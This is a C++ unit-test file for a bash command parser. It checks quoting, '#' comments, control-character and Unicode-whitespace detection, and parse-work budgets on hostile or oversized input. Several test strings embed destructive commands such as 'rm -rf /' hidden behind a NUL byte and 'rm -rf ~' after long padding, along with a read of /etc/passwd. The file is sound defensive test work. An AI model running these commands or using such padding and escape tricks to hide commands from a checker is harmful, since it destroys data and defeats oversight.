        {"$'\\x41'", QuoteKind::ansi_c, ExpansionKind::parameter},
        {"a'b'\"c\"", QuoteKind::double_, ExpansionKind::none},
        {"plain", QuoteKind::none, ExpansionKind::none},
    };
    for (const auto &c : cases) {
        const ParsedCommand p = parse_command("echo " + c.word);
        ASSERT_EQ(p.commands.size(), 1u) << c.word;
        ASSERT_EQ(p.commands[0].args.size(), 1u) << c.word;
        const Arg &a = p.commands[0].args[0];
        EXPECT_EQ(a.text, c.word);
        EXPECT_EQ(a.quote_kind, c.quote) << c.word;
        EXPECT_EQ(a.quoted, c.quote != QuoteKind::none) << c.word;
        EXPECT_EQ(a.expansion, c.expansion) << c.word;
        EXPECT_EQ(a.has_expansion, c.expansion != ExpansionKind::none) << c.word;
    }
}

// Words holding '#': bash reads a comment only where a word starts, and the
// expansions and arithmetic bases that use '#' keep their kinds.
TEST(Walk, HashInsideAWord) {
    using E = ExpansionKind;
    const struct {
        std::string text;
        std::string raw;
        std::vector<std::string> args;
        std::vector<E> expansions;
    } cases[] = {
        {"echo a#b", "echo a#b", {"a#b"}, {E::none}},
        {"echo a #b", "echo a", {"a"}, {E::none}},
        {"echo a# b", "echo a# b", {"a#", "b"}, {E::none, E::none}},
        {"ls # x", "ls", {}, {}},
        {"echo $x#y \"a\"#b ${x}#",
         "echo $x#y \"a\"#b ${x}#",
         {"$x#y", "\"a\"#b", "${x}#"},
         {E::parameter, E::none, E::parameter}},
        {"ls $HOME/$USER#x", "ls $HOME/$USER#x", {"$HOME/$USER#x"}, {E::parameter}},
        {"echo $# ${#x} ${x#y} ${x##y} $((2#101))",
         "echo $# ${#x} ${x#y} ${x##y} $((2#101))",
         {"$#", "${#x}", "${x#y}", "${x##y}", "$((2#101))"},
         {E::parameter, E::parameter, E::parameter, E::parameter, E::arithmetic}},
        {"echo 1# 0x1#, 2#${x}",
         "echo 1# 0x1#, 2#${x}",
         {"1#", "0x1#,", "2#${x}"},
         {E::none, E::none, E::parameter}},
        {"echo ${!x#} ${a[1]#x}",
         "echo ${!x#} ${a[1]#x}",
         {"${!x#}", "${a[1]#x}"},
         {E::parameter, E::parameter}},
    };
    for (const auto &c : cases) {
        const ParsedCommand p = parse_command(c.text);
        ASSERT_EQ(p.commands.size(), 1u) << c.text;
        EXPECT_TRUE(p.notes.empty()) << c.text;
        EXPECT_EQ(p.commands[0].raw_text, c.raw) << c.text;
        EXPECT_EQ(arg_texts(p.commands[0]), c.args) << c.text;
        std::vector<E> kinds;
        for (const Arg &a : p.commands[0].args) {
            kinds.push_back(a.expansion);
        }
        EXPECT_EQ(kinds, c.expansions) << c.text;
    }

    // A redirection target and an assignment value keep their '#' too.
    const ParsedCommand r = parse_command("X=a#b cat >c#d");
    ASSERT_EQ(r.commands.size(), 1u);
    EXPECT_EQ(r.commands[0].assignments, (std::vector<Assignment>{{"X", "a#b"}}));
    EXPECT_EQ(r.commands[0].redirects,
              (std::vector<Redirect>{{"c#d", std::nullopt, RedirectOp::output}}));
}

std::vector<ParseNoteKind> note_kinds(const ParsedCommand &p) {
    std::vector<ParseNoteKind> out;
    for (const auto &n : p.notes) {
        out.push_back(n.kind);
    }
    return out;
}

TEST(Notes, PreScan) {
    using K = ParseNoteKind;
    struct Case {
        std::string text;
        std::vector<K> kinds;
    };
    const Case cases[] = {
        {"echo\x0bhi", {K::control_characters}},
        {"echo\thi\nls", {}},
        {"echo\xc2\xa0hi", {K::unicode_whitespace}},
        {"ls\r", {K::carriage_return}},
        {"echo '$'", {K::ansi_c_quoting}},
        {"a\\;b \\| c", {K::escaped_operator}},
        {"\x01 \xc2\xa0 \r $' \\;",
         {K::control_characters, K::unicode_whitespace, K::carriage_return, K::ansi_c_quoting,
          K::escaped_operator, K::parse_error}},
        {"echo 'open", {K::parse_error}},
    };
    for (const auto &c : cases) {
        EXPECT_EQ(note_kinds(parse_command(c.text)), c.kinds) << c.text;
    }
    const ParsedCommand broken = parse_command("echo 'open");
    EXPECT_EQ(broken.notes.back().message, "parse tree contains error nodes");
    EXPECT_FALSE(broken.commands.empty());
}

TEST(Notes, Payloads) {
    EXPECT_EQ(control_bytes(std::string("a\x00\x7f\x0b\x1b\t\n\r\x80", 9)),
              (std::vector<std::uint8_t>{0x00, 0x7F, 0x0B, 0x1B}));
    EXPECT_EQ(non_ascii_whitespace("\xc2\x85 \xe3\x80\x80 \xe2\x80\xaf\xe2\x80\xaf x\xc2\xa0"),
              (std::vector<char32_t>{0x85, 0x3000, 0x202F, 0x202F, 0xA0}));
    // Malformed sequences are no character: an overlong encoding of U+00A0 and a
    // truncated one do not count.
    EXPECT_TRUE(non_ascii_whitespace("\xc1\xa0 \xe3\x80").empty());
    EXPECT_TRUE(non_ascii_whitespace("\t\v\f \r\n").empty());
}

TEST(BadInput, InvalidUtf8NodeTextIsEmpty) {
    const ParsedCommand p = parse_command("echo \xff\xfe ok");
    ASSERT_EQ(p.commands.size(), 1u);
    EXPECT_EQ(p.commands[0].raw_text, "");
    EXPECT_EQ(p.commands[0].executable, "echo");
}

TEST(BadInput, ControlBytesAndNul) {
    const std::string text("rm\0 -rf /\x1b[0m", 13);
    const ParsedCommand p = parse_command(text);
    EXPECT_FALSE(p.commands.empty());
    ASSERT_FALSE(p.notes.empty());
    EXPECT_EQ(p.notes[0].kind, ParseNoteKind::control_characters);
}

using testing_util::utf8;

// The grammar's scanner once tested the digits of a brace range with the C
// library's isdigit() on a code point, reading outside its table past U+00FF:
// whether `{X..5}` was a parse error (or a crash) depended on what lay there.
TEST(BadInput, BraceRangeDigitsAreAsciiDigits) {
    const ParsedCommand letter = parse_command("echo {a..5}");
    ASSERT_EQ(letter.commands.size(), 1u);
    ASSERT_EQ(letter.commands[0].args.size(), 1u);
    EXPECT_TRUE(letter.notes.empty());
    const ExpansionKind expected = letter.commands[0].args[0].expansion;

    std::vector<char32_t> points = {0x100, 0x663, 0x3342, 0xFF13, 0x1D7D9, 0x10FFFF};
    for (char32_t c = 0x101; c <= 0x10FFFF; c += 97) {
        if (c < 0xD800 || c > 0xDFFF) {
            points.push_back(c);
        }
    }
    for (const char32_t c : points) {
        const std::string text = "echo {" + utf8(c) + "..5}";
        SCOPED_TRACE(text);
        const ParsedCommand p = parse_command(text);
        EXPECT_TRUE(p.notes.empty());
        ASSERT_EQ(p.commands.size(), 1u);
        ASSERT_EQ(p.commands[0].args.size(), 1u);
        EXPECT_EQ(p.commands[0].args[0].text, text.substr(5));
        EXPECT_EQ(p.commands[0].args[0].expansion, expected);
    }
}

std::string repeat(std::string_view s, std::size_t n) {
    std::string out;
    out.reserve(s.size() * n);
    for (std::size_t i = 0; i < n; ++i) {
        out += s;
    }
    return out;
}

// A `case` closed by its `esac` while a pattern's `)` is read once ended
// the reading on an empty stack of open blocks.
TEST(BadInput, CaseClosedInsideItsPattern) {
    for (const std::string text :
         {"case x in esac)", "case x in;esac)", "case x in esac) rm -rf ~"}) {
        const ParsedCommand p = parse_command(text);
        EXPECT_FALSE(p.commands.empty()) << text;
    }
}

TEST(BadInput, DeepNesting) {
    constexpr std::size_t depth = 100000;
    const std::string cases[] = {
        repeat("(", depth) + "a" + repeat(")", depth),
        "echo " + repeat("$(", depth) + "a" + repeat(")", depth),
        repeat("{ ", depth) + "a" + repeat("; }", depth),
        "echo " + repeat("\"$(", 2000) + "a" + repeat(")\"", 2000),
        repeat("a && ", depth) + "a",
        repeat("`", 2000),
    };
    for (const auto &text : cases) {
        const ParsedCommand p = parse_command(text);
        EXPECT_FALSE(p.commands.empty());
    }
}

TEST(BadInput, LongPipelineAndLargeLine) {
    // About the longest pipeline of single letters the parse ceiling lets through.
    const std::string pipeline = repeat("a|", 20000) + "a";
    const ParsedCommand p = parse_command(pipeline);
    EXPECT_EQ(p.commands.size(), 20001u);
    EXPECT_EQ(p.operators.size(), 20000u);

    const std::string big = "echo " + std::string(10 * 1024 * 1024, 'x');
    const ParsedCommand q = parse_command(big);
    ASSERT_EQ(q.commands.size(), 1u);
    EXPECT_EQ(q.commands[0].raw_text.size(), big.size());
}

// Shapes on which the runtime's error recovery grows with the square of the
// length: each passes its budget, and at the same count on every run, so the
// outcome never depends on the machine's speed.
TEST(ParseBudget, SuperLinearShapesAreAbandonedAtTheSameCount) {
    const std::string cases[] = {
        "rm -rf ~\n" + repeat("a|", 8192),
        repeat("a|&", 4096),
        repeat("a<>", 4096),
        repeat("a | ", 4096),
        repeat("${x#", 4096),
    };
    for (const std::string &text : cases) {
        const ParsedCommand first = parse_command(text);
        const ParsedCommand second = parse_command(text);
        EXPECT_TRUE(first.over_budget) << text.substr(0, 12);
        EXPECT_GT(first.parse_work, parse_work_budget(text.size()));
        EXPECT_EQ(first.parse_work, second.parse_work);
        // No tree: the whole text as the single fallback command.
        ASSERT_EQ(first.commands.size(), 1u);
        EXPECT_EQ(first.commands[0].raw_text, text);
        EXPECT_FALSE(first.commands[0].executable);
        EXPECT_TRUE(first.operators.empty());
        ASSERT_FALSE(first.notes.empty());
        EXPECT_EQ(first.notes.back().message, parse_error_no_tree);
    }
}

// Long lines that parse in linear time stay well inside the budget, up to
// the sizes at which the ceiling takes over from the budget per byte.
TEST(ParseBudget, LongOrdinaryLinesStayWithin) {
    const std::string cases[] = {
        repeat("a|", 4096) + "a",
        repeat("cat /etc/passwd | grep -v nologin | sort | ", 500) + "uniq",
        "echo " + repeat("$(echo ", 10000) + "x" + repeat(")", 10000),
        repeat("echo 0; ", 4096),
        repeat("$a", 8192),
        "echo " + std::string(2 * 1024 * 1024, 'x'),
    };
    for (const std::string &text : cases) {
        const ParsedCommand p = parse_command(text);
        EXPECT_FALSE(p.over_budget) << text.substr(0, 12);
        EXPECT_LT(p.parse_work * 3, parse_work_budget(text.size())) << text.substr(0, 12);
    }
}

// However long the line, its work stops at one ceiling, the re-reading by
// parts included, and at the same count on every run: a megabyte of a
// stalling shape costs no more than a few kilobytes of it.
TEST(ParseBudget, CeilingBoundsTheWholeLineAtEveryLength) {
    const std::uint64_t ceiling = parse_work_budget(std::numeric_limits<std::uint32_t>::max());
    EXPECT_EQ(parse_work_budget(64 * 1024 * 1024), ceiling);
    EXPECT_LT(parse_work_budget(1024), ceiling);
    const std::string cases[] = {
        "rm -rf ~\n" + repeat("|a", 16 * 1024),
        "rm -rf ~\n" + repeat("|a", 512 * 1024),
        "rm -rf ~\n" + repeat("|a", 2 * 1024 * 1024),
        repeat("(", 4 * 1024 * 1024),
        repeat("a=(", 64 * 1024),
        // Each part cheap, but the first reading and the parts together pass it.
        repeat("] [# ;", 40000) + "rm -rf ~",
    };
    for (const std::string &text : cases) {
        const ParsedCommand first = parse_command(text);
        EXPECT_TRUE(first.over_budget) << text.substr(0, 12);
        EXPECT_GE(first.parse_work, std::min(ceiling, parse_work_budget(text.size())));
        // Checked between parse actions: one action at the end of the input
        // may pop every path of a deep stack and pass it by a part.
        EXPECT_LT(first.parse_work, ceiling + ceiling / 2) << text.substr(0, 12);
        EXPECT_EQ(parse_command(text).parse_work, first.parse_work);
        ASSERT_EQ(first.commands.size(), 1u);
        EXPECT_EQ(first.commands[0].raw_text, text);
    }
}

// Reading by parts gets the budget of the line once more, for all the parts
// together: a line of many broken parts stays linear, and one whose parts
// pass it is abandoned like any other.
TEST(ReadByParts, PartsShareOneBudget) {
    const ParsedCommand p = parse_command(repeat("[;", 2000) + "rm -rf ~");
    EXPECT_FALSE(p.over_budget);
    ASSERT_EQ(p.commands.size(), 2001u);
    EXPECT_EQ(p.commands.back().executable, "rm");
    EXPECT_LT(p.parse_work, 2 * parse_work_budget(4008));
}

} // namespace
} // namespace tarnwick
